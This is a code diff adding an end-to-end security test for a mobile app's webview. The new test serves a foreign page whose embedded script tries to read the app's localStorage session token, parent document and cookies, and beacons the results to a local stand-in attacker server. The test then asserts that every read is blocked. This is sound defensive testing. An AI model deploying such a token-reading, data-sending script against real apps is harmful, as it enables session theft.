@@ -2,22 +2,56 @@ import assert from 'node:assert/strict';
 import http from 'node:http';
 import type { AddressInfo } from 'node:net';
 import { after, before, test } from 'node:test';
-import { type AppPage, control, E2E_DEVICE_TOKEN, environmentForFile, openAppWith, SIGNED_IN, testControl } from './harness';
+import {
+  type AppPage,
+  control,
+  DEMO_TOKEN,
+  E2E_DEVICE_TOKEN,
+  environmentForFile,
+  openAppWith,
+  SIGNED_IN,
+  testControl,
+} from './harness';
 
 const environment = environmentForFile();
 // The command texts that the app's own pages share with the local build.
 const CMD = { topup: 'dmFYb1RvcHVw', close: 'dmFYb0Nsb3NlV2Vi', shake: 'dmFYb1NoYWtlU3RhcnQh', vibrate: 'vaXoVibrate01' };
 
-// A site that is not one of the app's: same page, another origin.
+// A site that is not one of the app's: same page, another origin. Its "/peek" page tries to read the app's
+// storage and document and sends what it got to its own server ("/seen").
+const PEEK_PAGE = `<!doctype html><html><head><title>Đối tác</title></head><body><h2 id="slug">trang xem trom</h2><p id="read"></p>
+<script>
+  var got = [];
+  function read(name, f) { try { got.push(name + '=' + String(f())); } catch (e) { got.push(name + '=blocked'); } }
+  read('own', function () { return Object.keys(localStorage).map(function (k) { return localStorage.getItem(k); }).join(','); });
+  read('app', function () { var ls = window.parent.localStorage; return Object.keys(ls).map(function (k) { return ls.getItem(k); }).join(','); });
+  read('doc', function () { return window.parent.document.title; });
+  read('cookie', function () { return document.cookie; });
+  document.getElementById('read').textContent = got.join(' ');
+  new Image().src = '/seen?' + encodeURIComponent(got.join(' '));
+</script></body></html>`;
 let foreign: http.Server;
 let foreignUrl = '';
+let peekUrl = '';
+const foreignSaw: string[] = [];
 before(async () => {
-  foreign = http.createServer((_req, res) => {
+  foreign = http.createServer((req, res) => {
+    if (req.url?.startsWith('/seen?')) {
+      foreignSaw.push(decodeURIComponent(req.url.slice('/seen?'.length)));
+      res.writeHead(204);
+      res.end();
+      return;
+    }
     res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'access-control-allow-origin': '*' });
-    res.end('<!doctype html><html><head><title>Đối tác</title></head><body><h2 id="slug">trang doi tac</h2></body></html>');
+    res.end(
+      req.url?.startsWith('/peek')
+        ? PEEK_PAGE
+        : '<!doctype html><html><head><title>Đối tác</title></head><body><h2 id="slug">trang doi tac</h2></body></html>',
+    );
   });
   await new Promise<void>((r) => foreign.listen(0, '127.0.0.1', () => r()));
   foreignUrl = `http://127.0.0.1:${(foreign.address() as AddressInfo).port}/event/partner?fs=1`;
+  peekUrl = `http://127.0.0.1:${(foreign.address() as AddressInfo).port}/peek?fs=1`;
 });
 after(() => foreign.close());
 
@@ -101,6 +135,27 @@ test('an event page of the app drives the bridge: vibrate, shake, close; a forei
     assert.equal(await top(app), 'WebviewPage');
     assert.deepEqual(await testControl(app, 'vibrations'), [300, 500, 500]);
     assert.equal(await testControl(app, 'shakeListening'), 0);
+    assert.deepEqual(app.problems, []);
+  } finally {
+    await app.close();
+  }
+});
+
+test("a shown page cannot read the app's storage or document: the session token stays in the app", async () => {
+  const app = await openAppWith(environment(), SIGNED_IN);
+  try {
+    await app.page.getByTestId('main-page').waitFor({ timeout: 20000 });
+    assert.equal(await app.page.evaluate(() => localStorage.getItem('vaxo.secure.token')), DEMO_TOKEN);
+    await pushAndTap(app, { title: 'Đối tác', message: 'Ưu đãi', notitype: 'promotion', id: '33', route: `event,${peekUrl}` });
+    await pageLoaded(app, 'trang xem trom');
+    const shown = app.page.frameLocator('[data-testid="webview-frame"]').locator('#read');
+    await shown.getByText('app=blocked').waitFor();
+    assert.equal(await shown.textContent(), 'own=blocked app=blocked doc=blocked cookie=blocked');
+    await waitFor(async () => foreignSaw.length === 1);
+    assert.equal(foreignSaw[0], 'own=blocked app=blocked doc=blocked cookie=blocked');
+    assert.ok(!foreignSaw.join(' ').includes(DEMO_TOKEN));
+    // The page still talks to the app through the bridge: its console reaches it, with nothing granted.
+    await send(app, CMD.close);
     assert.deepEqual(app.problems, []);
   } finally {
     await app.close();
